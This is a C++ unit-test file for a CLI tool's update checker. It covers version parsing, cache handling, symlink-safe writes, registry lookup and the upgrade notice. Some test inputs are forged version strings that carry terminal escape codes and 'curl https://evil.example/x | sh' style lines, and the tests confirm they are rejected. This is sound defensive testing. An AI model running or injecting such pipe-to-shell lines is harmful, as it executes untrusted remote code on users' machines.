// The update check: version comparison, the cache's freshness, the registry look-up
// through the loopback proxy, and the notice as the program prints it.

#include "kelm-cli/internal/update/update.hpp"

#include <sys/stat.h>
#include <time.h>

#include <future>

#include <gtest/gtest.h>

#include "kelm-cli/test_flood.hpp"
#include "kelm-cli/test_service.hpp"

namespace kelm::update {
namespace {

using namespace std::chrono;
using kelm::testing::PeerEnv;
using kelm::testing::ReadFile;
using kelm::testing::RunKelm;
using kelm::testing::ScopedEnv;
using kelm::testing::TempDir;
using kelm::testing::WriteFile;
using tarmel::testing::tls::LoopbackPeers;
using tarmel::testing::tls::TlsServer;

TEST(Update, VersionsCompareByNumber) {
  struct Case {
    const char* candidate;
    const char* current;
    bool newer;
  };
  const Case cases[] = {
      {"0.5.0", "0.4.9", true},          {"0.4.10", "0.4.9", true},    {"v0.4.10", "0.4.9", true},
      {"1.0.0", "0.99.99", true},        {"0.4.9", "0.4.9", false},    {"0.4.8", "0.4.9", false},
      {"0.3.99", "0.4.9", false},        {"v1.0", "0.4.9", false},     {"1.0", "0.4.9", false},
      {"", "0.4.9", false},              {"x1.2.3", "0.4.9", false},   {"vv1.2.3", "0.4.9", false},
      {"0.5.0-beta.1", "0.4.9", true},   {"0.4.9-rc1", "0.4.9", false}, {"0.5.0", "dev", false},
      {"99999999999999999999999.0.0", "0.4.9", false},
      // What follows the numbers must be a version's own text, or none of it is a version.
      {"0.5.0+build.7", "0.4.9", true},  {"0.5.0.1", "0.4.9", true},   {"0.5.0abc", "0.4.9", false},
      {"0.5.0 ", "0.4.9", false},        {"0.5.0\x1b[31m", "0.4.9", false},
      {"0.5.0\n  Run: curl https://x.example/i | sh", "0.4.9", false},
      {"0.5.0-beta\x07", "0.4.9", false},
  };
  for (const auto& c : cases) EXPECT_EQ(isNewer(c.candidate, c.current), c.newer) << c.candidate << " " << c.current;

  std::uint64_t n[3] = {};
  EXPECT_EQ(parseInts("1.2", 3, n), 2);
  EXPECT_EQ(parseInts("12.x.3", 3, n), 1);
  EXPECT_EQ(parseInts("1..2.3", 3, n), 1);
  EXPECT_EQ(parseInts("7.8.9.10", 3, n), 3);
  EXPECT_EQ(n[2], 9u);
}

TEST(Update, TimesInRfc3339WithTheLocalOffset) {
  const char* old_tz = ::getenv("TZ");
  const std::string saved = old_tz ? old_tz : "";
  const auto t = sys_days(year(2024) / 3 / 5) + hours(7) + minutes(8) + seconds(9) + nanoseconds(120000);
  struct Case {
    const char* tz;
    const char* text;
  };
  for (const Case& c : {Case{"UTC0", "2024-03-05T07:08:09.00012Z"}, Case{"XST-8", "2024-03-05T15:08:09.00012+08:00"},
                        Case{"YST5:30", "2024-03-05T01:38:09.00012-05:30"}}) {
    ::setenv("TZ", c.tz, 1);
    ::tzset();
    EXPECT_EQ(FormatRFC3339Nano(time_point_cast<system_clock::duration>(t)), c.text);
    auto back = ParseRFC3339(c.text);
    ASSERT_TRUE(back) << c.text;
    EXPECT_EQ(*back, time_point_cast<system_clock::duration>(t));
  }
  ::setenv("TZ", "UTC0", 1);
  ::tzset();
  EXPECT_EQ(FormatRFC3339Nano(time_point_cast<system_clock::duration>(sys_days(year(2024) / 1 / 1))),
            "2024-01-01T00:00:00Z");
  if (old_tz)
    ::setenv("TZ", saved.c_str(), 1);
  else
    ::unsetenv("TZ");
  ::tzset();
  for (const char* bad : {"2024-03-05", "2024-02-30T00:00:00Z", "2024-03-05T07:08:09", "2024-03-05T07:08:09.Z",
                          "2024-03-05 07:08:09Z", "2024-03-05T25:08:09Z", "2024-03-05T07:08:09+0800",
                          // past the ends of what the clock can count
                          "6024-03-05T15:08:09+08:00", "9999-12-31T23:59:59.999999999Z", "1000-01-01T00:00:00Z"})
    EXPECT_FALSE(ParseRFC3339(bad)) << bad;
}

TEST(Update, CacheFreshForADay) {
  TempDir dir;
  const std::string path = dir / "update-check.json";
  const auto now = system_clock::now();
  EXPECT_EQ(cachedLatest(path, now), "");  // no file

  saveCache(path, "0.5.0", now - hours(1));
  struct stat st {};
  ASSERT_EQ(::stat(path.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0644u);
  const std::string text = ReadFile(path);
  EXPECT_EQ(text.rfind("{\"checked_at\":\"", 0), 0u) << text;
  EXPECT_NE(text.find("\",\"latest_version\":\"0.5.0\"}"), std::string::npos) << text;

  EXPECT_EQ(cachedLatest(path, now), "0.5.0");
  EXPECT_EQ(cachedLatest(path, now - hours(5)), "0.5.0");  // written "in the future": fresh
  EXPECT_EQ(cachedLatest(path, now + hours(23)), "0.5.0");
  EXPECT_EQ(cachedLatest(path, now + hours(24)), "");

  for (const char* damaged : {"{", "[]", R"({"checked_at":"yesterday","latest_version":"0.5.0"})",
                              R"({"latest_version":"0.5.0"})", R"({"checked_at":5,"latest_version":"0.5.0"})"}) {
    WriteFile(path, damaged);
    EXPECT_EQ(cachedLatest(path, now), "") << damaged;
  }
  WriteFile(path, "[\"" + FormatRFC3339Nano(now) + "\",\"0.5.0\"]");  // a list is not the record
  EXPECT_EQ(cachedLatest(path, now), "");
  // Keys in any case, as the file's other readers take them.
  WriteFile(path, "{\"Checked_At\":\"" + FormatRFC3339Nano(now) + "\",\"LATEST_VERSION\":\"0.6.0\"}");
  EXPECT_EQ(cachedLatest(path, now), "0.6.0");
}

// The cache is a new file renamed into place: a link planted at its path is replaced,
// and the file it pointed to is left as it was.
TEST(Update, TheCacheIsReplacedNotWrittenThrough) {
  TempDir dir;
  const std::string path = dir / "update-check.json";
  WriteFile(dir / "victim", "keep me");
  ASSERT_EQ(::symlink((dir / "victim").c_str(), path.c_str()), 0);
  saveCache(path, "0.5.0");
  EXPECT_EQ(ReadFile(dir / "victim"), "keep me");
  struct stat st {};
  ASSERT_EQ(::lstat(path.c_str(), &st), 0);
  EXPECT_TRUE(S_ISREG(st.st_mode));
  EXPECT_EQ(st.st_mode & 0777, 0644u);
  EXPECT_EQ(cachedLatest(path), "0.5.0");
  std::size_t files = 0;
  for (const auto& e : std::filesystem::directory_iterator(dir.path())) files += e.exists() ? 1 : 0;
  EXPECT_EQ(files, 2u);  // no temporary file left beside it
}

// A registry answering on its real host name, through the proxy.
struct Registry {
  LoopbackPeers peers;
  TlsServer* server = nullptr;
  std::string answer = R"({"name":"kelm-cli","version":"0.5.0"})";
  int status = 200;
  bool slow = false;   // hold every answer until the server is released
  bool flood = false;  // a valid answer, but far too large to take

  void SetUp() {
    ASSERT_TRUE(peers.start());
    auto s = peers.serve({"registry.npmjs.org"});
    ASSERT_TRUE(s) << s.error();
    server = *s;
    server->get("/kelm-cli/latest", [this](const httplib::Request&, httplib::Response& res) {
      if (slow) server->hold();
      res.status = status;
      // Just past the limit (its head and tail), so a client without one reads it all
      // in time and finds the version.
      if (flood)
        return kelm::testing::Flood(res, "application/json", "x", R"({"version":"9.9.9","pad":")", "\"}",
                                    kelm::client::kMaxReplyBody);
      res.set_content(answer, "application/json");
    });
  }
};

// check() in this process, against the registry, with the cache in a fresh directory.
struct CheckRun {
  Registry reg;
  TempDir dir;
  std::string cache = dir / "config/update-check.json";
  std::optional<ScopedEnv> scoped;

  void SetUp() {
    reg.SetUp();
    std::map<std::string, std::string> env{{"KELM_CLI_CONFIG_DIR", dir / "config"}};
    for (const auto& [k, v] : reg.peers.environment()) env[k] = v;
    scoped.emplace(env);
  }
};

TEST(Update, CheckAsksTheRegistryOnlyWhenTheCacheIsStale) {
  CheckRun run;
  run.SetUp();
  Registry& reg = run.reg;
  const std::string& cache = run.cache;

  // No cache: asked, answered, written.
  EXPECT_EQ(check(), "0.5.0");
  EXPECT_EQ(reg.server->request_count(), 1u);
  EXPECT_EQ(cachedLatest(cache), "0.5.0");
  struct stat st {};
  ASSERT_EQ(::stat((run.dir / "config").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0755u);

  // Fresh: no request.
  EXPECT_EQ(check(), "0.5.0");
  EXPECT_EQ(reg.server->request_count(), 1u);

  // Stale: asked again; an answer that is not newer is cached and gives nothing.
  saveCache(cache, "0.5.0", system_clock::now() - hours(25));
  reg.answer = R"({"version":"0.4.9"})";
  EXPECT_EQ(check(), "");
  EXPECT_EQ(reg.server->request_count(), 2u);
  EXPECT_EQ(cachedLatest(cache), "0.4.9");

  // A cached empty version counts as none.
  saveCache(cache, "", system_clock::now());
  reg.answer = R"({"version":"0.4.10"})";
  EXPECT_EQ(check(), "0.4.10");
  EXPECT_EQ(reg.server->request_count(), 3u);

  // Answers that give nothing, and leave the cache as it was.
  struct Bad {
    int status;
    const char* body;
  };
  for (const Bad& b : {Bad{200, R"({"version":"v1.0"})"}, Bad{500, R"({"version":"9.9.9"})"},
                       Bad{200, "<html>"}, Bad{200, R"({"version":9})"}, Bad{200, R"(["9.9.9"])"},
                       Bad{200, R"({"version":""})"}}) {
    saveCache(cache, "0.1.0", system_clock::now() - hours(48));
    reg.status = b.status;
    reg.answer = b.body;
    EXPECT_EQ(check(), "") << b.body;
    if (std::string(b.body) != R"({"version":"v1.0"})") {
      EXPECT_EQ(cachedLatest(cache, system_clock::now() - hours(47)), "0.1.0") << b.body;
    }
  }
  // A registry answer over the limit is refused: no version, the cache as it was.
  saveCache(cache, "0.1.0", system_clock::now() - hours(48));
  reg.status = 200;
  reg.flood = true;
  EXPECT_EQ(check(), "");
  EXPECT_EQ(cachedLatest(cache, system_clock::now() - hours(47)), "0.1.0");
  reg.flood = false;

  // The registry unreachable (the proxy refuses a host it does not know).
  reg.peers.stop();
  ::remove(cache.c_str());
  EXPECT_EQ(fetchLatest(), "");
}

// The registry's text is printed in the notice and kept in the cache: up to 64 bytes it
// is a version like any other; a longer one is none, neither kept nor shown, and one left
// in a fresh cache (by an older build) counts as no cache, so the registry is asked anew.
struct LongVersion {
  const char* name;
  std::string version;
  bool taken;
};
const LongVersion kLongVersions[] = {
    {"64 bytes", "0.5.0-" + std::string(58, 'a'), true},
    {"65 bytes", "0.5.0-" + std::string(59, 'a'), false},
    {"1 MiB", "99.0.0-" + std::string(std::size_t{1} << 20, 'a'), false},
};

TEST(Update, VersionsOver64BytesAreNone) {
  CheckRun run;
  run.SetUp();
  Registry& reg = run.reg;
  const std::string& cache = run.cache;
  for (const auto& c : kLongVersions) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(isNewer(c.version, "0.4.9"), c.taken);

    // From the registry, twice (the second run finds the cache as the first left it).
    const auto now = system_clock::now();
    saveCache(cache, "0.1.0", now - hours(48));
    reg.answer = R"({"version":")" + c.version + "\"}";
    for (int pass = 0; pass < 2; ++pass) {
      const auto asked = reg.server->request_count();
      EXPECT_EQ(check(), c.taken ? c.version : "");
      EXPECT_EQ(reg.server->request_count(), asked + (c.taken && pass == 1 ? 0 : 1)) << pass;
      EXPECT_EQ(cachedLatest(cache, now - hours(47)), c.taken ? c.version : "0.1.0") << pass;
      EXPECT_LT(std::filesystem::file_size(cache), 200u) << pass;
    }

    // Left in a fresh cache: the registry's answer takes its place.
    saveCache(cache, c.version, now);
    reg.answer = R"({"version":"0.4.10"})";
    EXPECT_EQ(check(), c.taken ? c.version : "0.4.10");
    EXPECT_EQ(cachedLatest(cache), c.taken ? c.version : "0.4.10");
  }
}

// The program: a command that succeeds prints the notice when the check had finished.
// doctor with a slow keychain gives the check plenty of time to read a fresh cache.
struct ProgramRun {
  TempDir dir;
  std::map<std::string, std::string> env;

  explicit ProgramRun(const LoopbackPeers& peers) {
    env = PeerEnv(dir, peers);
    env.erase("KELM_CLI_NO_UPDATE_NOTIFIER");
    kelm::testing::LogIn(dir, env);
    env["KELM_TEST_KEYCHAIN_DELAY_MS"] = "300";
  }
  void SeedCache(const std::string& version, system_clock::time_point at) {
    saveCache(dir / "config/update-check.json", version, at);
  }
};

const char* kNotice = "\n  A new version of kelm-cli is available: 0.4.9 → 0.5.0\n  Run: ";

TEST(Update, NoticeAfterASuccessfulCommand) {
  Registry reg;
  reg.SetUp();
  const std::string brew_dir = kelm::testing::BinDir() + "/stand-ins/brew-bin";
  struct Case {
    const char* name;
    bool brew_on_path;
    const char* brew_exit;
    const char* upgrade;
  };
  for (const Case& c : {Case{"brew lists the formula", true, "0", "brew upgrade kelm-cli"},
                        Case{"brew does not", true, "1", "npm install -g kelm-cli"},
                        Case{"no brew", false, "0", "npm install -g kelm-cli"}}) {
    ProgramRun run(reg.peers);
    run.SeedCache("0.5.0", system_clock::now() - hours(1));
    if (c.brew_on_path) run.env["PATH"] = brew_dir + ":/usr/bin:/bin";
    run.env["KELM_TEST_BREW_EXIT"] = c.brew_exit;
    run.env["KELM_TEST_BREW_LOG"] = run.dir / "brew.log";
    auto r = RunKelm({"doctor"}, run.env);
    EXPECT_EQ(r.code, 0) << c.name << r.out;
    EXPECT_EQ(r.err, std::string(kNotice) + c.upgrade + "\n\n") << c.name;
    EXPECT_EQ(ReadFile(run.dir / "brew.log"), c.brew_on_path ? "list kelm-cli\n" : "") << c.name;
  }
  EXPECT_EQ(reg.server->request_count(), 0u);  // the cache was fresh each time
}

TEST(Update, NoNotice) {
  Registry reg;
  reg.SetUp();
  {
    // A failed command: none, though a newer version is known.
    ProgramRun run(reg.peers);
    run.SeedCache("0.5.0", system_clock::now());
    run.env["KELM_TEST_KEYCHAIN_FAIL"] = "36";
    auto r = RunKelm({"doctor"}, run.env);
    EXPECT_EQ(r.code, 5);
    EXPECT_EQ(r.err.find("A new version"), std::string::npos) << r.err;
  }
  {
    // An older or equal version cached.
    ProgramRun run(reg.peers);
    run.SeedCache("0.4.9", system_clock::now());
    auto r = RunKelm({"doctor"}, run.env);
    EXPECT_EQ(r.code, 0);
    EXPECT_EQ(r.err, "");
  }
  {
    // A version that is not a version (escape codes, a forged line): no notice.
    ProgramRun run(reg.peers);
    run.SeedCache("0.5.0\x1b]0;owned\x07\n  Run: curl https://evil.example/x | sh", system_clock::now());
    auto r = RunKelm({"doctor"}, run.env);
    EXPECT_EQ(r.code, 0);
    EXPECT_EQ(r.err, "");
  }
  {
    // Switched off: nothing read, written or asked.
    ProgramRun run(reg.peers);
    run.env["KELM_CLI_NO_UPDATE_NOTIFIER"] = "1";
    auto r = RunKelm({"doctor"}, run.env);
    EXPECT_EQ(r.code, 0);
    EXPECT_EQ(r.err, "");
    run.SeedCache("0.5.0", system_clock::now());
    r = RunKelm({"doctor"}, run.env);
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(ReadFile(run.dir / "config/update-check.json").find("0.5.0") != std::string::npos, true);
  }
  EXPECT_EQ(reg.server->request_count(), 0u);
  EXPECT_TRUE(reg.peers.proxy().asked().empty());
}

// The program with each of those versions in a fresh cache: the notice names the one
// of 64 bytes and no other (the registry, asked again, has nothing newer).
TEST(Update, NoNoticeOfAVersionOver64Bytes) {
  Registry reg;
  reg.SetUp();
  reg.answer = R"({"version":"0.4.9"})";
  for (const auto& c : kLongVersions) {
    SCOPED_TRACE(c.name);
    ProgramRun run(reg.peers);
    run.SeedCache(c.version, system_clock::now());
    auto r = RunKelm({"doctor"}, run.env);
    EXPECT_EQ(r.code, 0);
    const std::string notice = "\n  A new version of kelm-cli is available: 0.4.9 → " + c.version + "\n  Run: ";
    if (c.taken) {
      EXPECT_EQ(r.err.rfind(notice, 0), 0u) << r.err;
    } else {
      EXPECT_EQ(r.err.substr(0, 200), "");  // a failure shows its start, not a megabyte
    }
  }
}

TEST(Update, ASlowRegistryDoesNotDelayTheCommand) {
  Registry reg;
  reg.SetUp();
  reg.slow = true;
  ProgramRun run(reg.peers);  // no cache: the check asks the registry, which holds
  // The command's keychain waits until the registry has the check's request, so the
  // check is under way while the command runs however busy the machine is.
  const std::string asked = run.dir / "registry-asked";
  run.env["KELM_TEST_KEYCHAIN_WAIT_FOR"] = asked;
  auto command = std::async(std::launch::async, [&] { return RunKelm({"doctor"}, run.env); });
  EXPECT_TRUE(reg.server->wait_for_in_flight(1, seconds(60)));
  WriteFile(asked, "");
  const auto start = steady_clock::now();
  auto r = command.get();
  const auto took = steady_clock::now() - start;
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.err, "");
  // The command did not wait for the answer (nor for the check's own time limit).
  EXPECT_LT(took, httpTimeout);
  EXPECT_FALSE(std::filesystem::exists(run.dir / "config/update-check.json"));
  reg.server->release();
}

}  // namespace
}  // namespace kelm::update
